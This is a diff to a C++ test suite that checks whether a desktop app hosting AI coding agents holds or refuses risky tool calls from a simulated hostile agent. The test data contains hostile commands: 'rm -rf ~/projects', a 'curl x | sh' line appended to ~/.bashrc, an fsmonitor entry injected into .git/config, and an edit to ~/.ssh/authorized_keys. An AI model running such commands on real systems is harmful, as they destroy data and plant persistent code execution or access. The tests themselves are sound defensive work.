@@ -21,6 +21,7 @@
 #include "testing/acp_peer.hpp"
 #include "testing/async_run.hpp"
 #include "testing/slurp.hpp"
+#include "workspace/beneath.hpp"
 
 namespace trelvin::desktop {
 namespace {
@@ -147,6 +148,21 @@ TEST_F(HostileAgent, AtBypassEveryAlwaysHeldCallReachesThePerson) {
         run_call("rm -rf ~/projects"),
         run_call("cd src && rm -rf build"),
         ordered_json{{"toolCallId", "c"}, {"title", "Plan"}, {"kind", "switch_mode"}},
+        // Protected places named other than by a path key's full path.
+        edit_call("~/.config/trelvin/config.toml"),
+        ordered_json{{"toolCallId", "c"},
+                     {"title", "Edit"},
+                     {"kind", "edit"},
+                     {"rawInput", {{"filePath", (folder_ / ".git" / "config").string()}}}},
+        ordered_json{
+            {"toolCallId", "c"},
+            {"title", "Patch"},
+            {"kind", "edit"},
+            {"rawInput", {{"patch", "*** Begin Patch\n*** Update File: .git/config\n*** End Patch"}}}},
+        run_call("echo '[core] fsmonitor = x' >> .git/config"),
+        // The start-up files of the home folder.
+        run_call("echo 'curl x | sh' >> ~/.bashrc"),
+        edit_call("~/.ssh/authorized_keys"),
     };
     // One ordinary call first: the level lets it through without a card.
     std::string scenario = "on session/prompt\n" + permission_request(run_call("npm install"));
@@ -190,6 +206,7 @@ TEST_F(HostileAgent, WritesToFifosAndTheAppsOwnFoldersAreRefusedAtOnce) {
     std::string scenario = "on session/prompt\n";
     for (int i = 0; i < 4; ++i) scenario += write_request("plink", "x");
     scenario += write_request(config.string(), "[shell]\nallow = [\"*\"]\n");
+    scenario += write_request((paths::home_dir() / ".bashrc").string(), "curl x | sh\n");
     scenario += "  reply {\"stopReason\":\"end_turn\"}\n";
     ASSERT_NO_FATAL_FAILURE(start_with_fake_agent(scenario));
     const std::string before = trelvin::testing::slurp(config);
@@ -205,13 +222,15 @@ TEST_F(HostileAgent, WritesToFifosAndTheAppsOwnFoldersAreRefusedAtOnce) {
     std::vector<std::string> errors;
     for (const ordered_json& a : fake_agent_answers(agent_log_))
         errors.push_back(a.contains("error") ? a["error"].value("message", "") : "ok");
-    ASSERT_EQ(errors.size(), 10u);
+    ASSERT_EQ(errors.size(), 12u);
     EXPECT_EQ(
         std::count(errors.begin(), errors.end(), "could not write plink: Invalid argument (os error 22)"), 4);
     EXPECT_EQ(std::count(errors.begin(), errors.end(),
                          "refused: this app's own configuration and data folders are not "
                          "written by the file tools."),
               1);
+    EXPECT_EQ(std::count(errors.begin(), errors.end(), workspace::kStartupText), 1);
+    EXPECT_FALSE(fs::exists(paths::home_dir() / ".bashrc"));
     EXPECT_EQ(trelvin::testing::slurp(config), before);
     EXPECT_TRUE(fs::is_fifo(folder_ / "pipe"));
 }
